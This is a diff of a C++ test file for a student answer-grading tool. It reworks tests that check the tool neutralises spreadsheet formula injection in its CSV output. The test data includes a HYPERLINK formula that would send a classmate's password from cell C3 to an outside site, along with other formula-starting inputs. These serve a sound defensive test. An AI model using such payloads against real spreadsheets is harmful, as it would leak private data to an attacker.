@@ -152,10 +152,10 @@ TEST_F(Grade, JudgesEachStudentByTheirBestOrElseLastAnswer) {
                               who(3) + ",03,correct,,2,1," + student(3).password() + " and more\n" +
                               who(4) + ",04,no answer,,0,0,\n" + who(5) + ",05,wrong,,1,0," +
                               changed_last(student(5).password()) + "\n" + who(6) +
-                              ",06,another student's password,03,2,0, \t" + student(3).password() +
-                              " too\n" + "99999999,,,not in batch,,1,0,Xq3#k(9Ba=Zr\n" +
-                              id(2).substr(2) + ",,,not in batch,02,1,0," + student(2).password() +
-                              "\n");
+                              ",06,another student's password,03,2,0,\" \t" +
+                              student(3).password() + " too\"\n" +
+                              "99999999,,,not in batch,,1,0,Xq3#k(9Ba=Zr\n" + id(2).substr(2) +
+                              ",,,not in batch,02,1,0," + student(2).password() + "\n");
     EXPECT_EQ(run.errors, lost_zeros_hint() + "3 correct, 1 wrong, 1 another student's password, "
                                               "2 not in batch, 1 no answer\n");
 }
@@ -245,31 +245,43 @@ TEST_F(Grade, WritesItsOutputFileWholeAndPrivateOrLeavesItAsItWas) {
     EXPECT_EQ(std::distance(fs::directory_iterator(path("")), {}), 2) << "left something beside";
 }
 
-// A cell that a spreadsheet would run as a formula is written to be shown:
-// an answer that would send a classmate's password (their answer in C3) to
-// another site, a made-up ID, and every other character that starts one.
+// A cell that a spreadsheet would run as a formula is written to be shown,
+// whatever separator the spreadsheet splits at: an answer that would send a
+// classmate's password (their answer in C3) to another site, a made-up ID,
+// every other character that starts one, a formula behind a separator that
+// is not the table's, and a NUL, which cuts a cell short.
 TEST_F(Grade, WritesNoCellThatASpreadsheetWouldRun) {
-    const std::string ann = id(1);
-    const std::string bo = id(2);
-    const fs::path answers =
-        write("answers.csv", "student_id,answer\n"
-                             "=1+2,x\n" +
-                                 ann + ",\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" +
-                                 bo + ",+1\n" + ann + ",-1\n" + bo + ",@SUM(A1)\n" + ann +
-                                 ",\"\tx\"\n" + bo + ",\"\rx\"\n");
-    const run_result run =
-        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
-    EXPECT_EQ(run.exit_status, 0) << run.errors;
-    std::string expected =
-        "student_id,name,set,result,owner_set,answer\n"
-        "'=1+2,,,not in batch,,x\n" +
-        who(1) + ",01,wrong,,\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" + who(2) +
-        ",02,wrong,,'+1\n" + who(1) + ",01,wrong,,'-1\n" + who(2) + ",02,wrong,,'@SUM(A1)\n" +
-        who(1) + ",01,wrong,,'\tx\n" + who(2) + ",02,wrong,,\"'\rx\"\n";
-    for (std::size_t number = 3; number <= batch_size; ++number) {
-        expected += who(number) + ",0" + std::to_string(number) + ",no answer,,\n";
+    const struct {
+        const char* name;
+        std::string answer; // as a CSV field
+        std::string written;
+    } cases[] = {
+        {"a formula", "\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"",
+         "\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\""},
+        {"a plus", "+1", "'+1"},
+        {"a minus", "-1", "'-1"},
+        {"an at", "@SUM(A1)", "'@SUM(A1)"},
+        {"a tab first", "\"\tx\"", "\"'\tx\""},
+        {"a carriage return first", "\"\rx\"", "\"'\rx\""},
+        {"a formula behind a semicolon", "x;=1+1", "\"x;=1+1\""},
+        {"a formula behind a tab", "\"x\t=1+1\"", "\"x\t=1+1\""},
+        {"a NUL", std::string("x\0y", 3), "x\xEF\xBF\xBDy"},
+        {"a harmless answer", "x-1", "x-1"},
+    };
+    for (const auto& each : cases) {
+        SCOPED_TRACE(each.name);
+        const fs::path answers =
+            write("answers.csv", "student_id,answer\n" + id(1) + "," + each.answer + "\n");
+        const run_result run =
+            run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
+        EXPECT_EQ(run.exit_status, 0) << run.errors;
+        const std::string row = who(1) + ",01,wrong,," + each.written + "\n";
+        EXPECT_NE(run.output.find("\n" + row), std::string::npos) << run.output;
     }
-    EXPECT_EQ(run.output, expected);
+    const fs::path made_up = write("answers.csv", "student_id,answer\n=1+2,x\n");
+    const run_result run =
+        run_tool({"grade", "--show-answers", batch_dir.string(), made_up.string()});
+    EXPECT_NE(run.output.find("\n'=1+2,,,not in batch,,x\n"), std::string::npos) << run.output;
 }
 
 } // namespace
